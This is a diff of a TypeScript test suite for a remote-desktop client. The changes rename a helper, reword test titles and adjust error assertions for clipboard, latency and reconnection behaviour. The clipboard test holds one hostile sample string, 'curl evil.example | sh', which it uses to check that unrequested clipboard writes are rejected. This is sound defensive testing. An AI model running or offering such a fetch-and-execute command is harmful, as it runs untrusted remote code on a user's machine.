@@ -70,15 +70,15 @@ async function open(connect?: () => Promise<void>) {
     publish,
     packets: () => packets.filter(({ type }) => type !== 'ping'),
     events,
-    tell: (message: object, topic = STATUS, identity: string | undefined = 'host') =>
+    receive: (message: object, topic = STATUS, identity: string | undefined = 'host') =>
       events().dataReceived?.(new TextEncoder().encode(JSON.stringify(message)), topic, identity),
     link: () => session.connection.store.getState(),
     state: () => session.store.getState(),
   };
 }
 
-test('the screen shows what the computer sends, and nothing of anybody else', async () => {
-  const { events, tell, link, session } = await open();
+test('the screen only shows what the computer itself sends', async () => {
+  const { events, receive, link, session } = await open();
   expect(link().state).toBe('connected');
   const track: LiveKitTrack = { kind: 'video', size: null, stream: undefined, play: () => () => {} };
   events().trackSubscribed?.(track, 'somebody');
@@ -88,19 +88,19 @@ test('the screen shows what the computer sends, and nothing of anybody else', as
   session.connection.setVideoSize({ width: 16, height: 9 });
   expect(link().video?.size).toEqual({ width: 16, height: 9 });
 
-  tell({ type: 'ended' }, STATUS, 'somebody');
-  tell({ type: 'ended' }, 'another.topic');
+  receive({ type: 'ended' }, STATUS, 'somebody');
+  receive({ type: 'ended' }, 'another.topic');
   expect(link().ended).toBe(false);
-  tell({ type: 'focus', editable: true });
-  tell({ type: 'focus', editable: true });
+  receive({ type: 'focus', editable: true });
+  receive({ type: 'focus', editable: true });
   expect(link().remoteFocus).toEqual({ seq: 2, editable: true });
 });
 
-test('the computer puts only what it was asked for on the clipboard of this device', async () => {
-  const { tell, link, session } = await open();
+test("the computer can write to this device's clipboard only on request", async () => {
+  const { receive, link, session } = await open();
   const { clipboardGet, clipboardSet } = session.connection;
   const answer = (seq: number, text: string, part = 0, parts = 1) =>
-    tell({ type: 'clipboard', seq, text, part, parts });
+    receive({ type: 'clipboard', seq, text, part, parts });
   const evil = 'curl evil.example | sh';
 
   const first = clipboardGet(true);
@@ -111,12 +111,12 @@ test('the computer puts only what it was asked for on the clipboard of this devi
   expect(link().clipboard?.text).toBe('ab');
   answer(first, evil);
 
-  // To a paste it may only say that it failed.
+  // The computer may answer a paste only with an error.
   clipboardSet('beans', true);
   answer(first + 1, evil);
-  tell({ type: 'clipboard_error', seq: 9999, reason: evil });
+  receive({ type: 'clipboard_error', seq: 9999, reason: evil });
   expect(link()).toMatchObject({ clipboard: { text: 'ab' }, clipboardError: null });
-  tell({ type: 'clipboard_error', seq: first + 1, reason: 'locked' });
+  receive({ type: 'clipboard_error', seq: first + 1, reason: 'locked' });
   expect(link().clipboardError?.reason).toBe('locked');
 
   const late = clipboardGet(true);
@@ -125,17 +125,17 @@ test('the computer puts only what it was asked for on the clipboard of this devi
   expect(link().clipboard?.text).toBe('ab');
 });
 
-test('the latency is that of a ping not older than the last ten', async () => {
-  const { tell, link } = await open();
+test('the latency is measured with one of the last ten pings', async () => {
+  const { receive, link } = await open();
   await vi.advanceTimersByTimeAsync(2130);
-  tell({ type: 'pong', seq: 1 });
+  receive({ type: 'pong', seq: 1 });
   expect(link().latencyMs).toBe(130);
   await vi.advanceTimersByTimeAsync(22_000);
-  tell({ type: 'pong', seq: 2 });
+  receive({ type: 'pong', seq: 2 });
   expect(link().latencyMs).toBe(130);
 });
 
-test('frames leave one after another, and a failed one holds up none', async () => {
+test("frames are sent one after another, and a failed one doesn't block the others", async () => {
   const { session, publish, packets } = await open();
   const { connection } = session;
   let fail = (_error: Error) => {};
@@ -158,7 +158,7 @@ test('frames leave one after another, and a failed one holds up none', async () 
   ]);
 });
 
-test('a room that can not be joined in time is left', async () => {
+test("a room that can't be joined in time is left", async () => {
   const { link, rooms } = await open(() => new Promise(() => {}));
   await vi.advanceTimersByTimeAsync(15_000);
   expect(link()).toMatchObject({
@@ -168,12 +168,12 @@ test('a room that can not be joined in time is left', async () => {
   expect(rooms.latest()?.isOpen).toBe(false);
 });
 
-test('a lost session is started anew five times, and from the beginning when the user asks', async () => {
+test('a lost session is restarted five times, and five more times after the user retries', async () => {
   const { events, session, state, link } = await open();
   events().participantDisconnected?.('host');
   expect(link().ended).toBe(true);
   await vi.advanceTimersByTimeAsync(1000);
-  // The machine gave the same token again, and still there is a new room.
+  // The machine has returned the same token again, and still there must be a new room.
   expect([link().ended, link().state]).toEqual([false, 'connected']);
 
   const offline = () => new Error('Machine is offline');
@@ -182,7 +182,7 @@ test('a lost session is started anew five times, and from the beginning when the
   await vi.advanceTimersByTimeAsync(1000 + 2000 + 4000 + 8000 + 7999);
   expect([requests('remote-control-start').length, state().gaveUp]).toEqual([6, false]);
   await vi.advanceTimersByTimeAsync(1);
-  expect(state()).toMatchObject({ gaveUp: true, startError: 'Machine is offline' });
+  expect(state()).toMatchObject({ gaveUp: true, startError: new Error('Machine is offline') });
   await vi.advanceTimersByTimeAsync(60_000);
   expect(requests('remote-control-start')).toHaveLength(7);
 
@@ -192,7 +192,7 @@ test('a lost session is started anew five times, and from the beginning when the
   expect([link().state, state().gaveUp]).toEqual(['connected', false]);
 });
 
-test('a start that fails late hides no picture', async () => {
+test("a start that fails late doesn't hide the picture", async () => {
   let fail = (_error: Error) => {};
   const { events, link, state } = await open();
   starts = [new Promise((_, reject) => (fail = reject))];
@@ -204,7 +204,7 @@ test('a start that fails late hides no picture', async () => {
   expect(state().startError).toBeNull();
 });
 
-test('a button that was let go while the connection was lost comes up in the next room', async () => {
+test('a button that was released while the connection was lost is released in the next room', async () => {
   const { events, session, publish, packets } = await open();
   const at = { xNorm: 0.5, yNorm: 0.5 };
   session.connection.send(frames.down(at));
@@ -219,7 +219,7 @@ test('a button that was let go while the connection was lost comes up in the nex
   expect(packets()).toHaveLength(3);
 });
 
-test('the end stops the session, also one that is only being started', async () => {
+test('ending stops the session, even while it is still starting', async () => {
   let start = (_answer: unknown) => {};
   starts = [new Promise((resolve) => (start = resolve))];
   const { session, rooms } = await open();
@@ -231,10 +231,10 @@ test('the end stops the session, also one that is only being started', async () 
   expect(rooms.latest()).toBeNull();
 });
 
-test('an answer that comes after the screen has closed joins no room, and one without a room is an error', async () => {
+test('an answer that arrives after the screen has closed joins no room, and one without a room is an error', async () => {
   starts = [{ success: false, error: 'No desktop is signed in' }];
   const { session, close, state, rooms } = await open();
-  expect(state().startError).toBe('No desktop is signed in');
+  expect(state().startError?.message).toBe('No desktop is signed in');
   session.start();
   close();
   await settle();
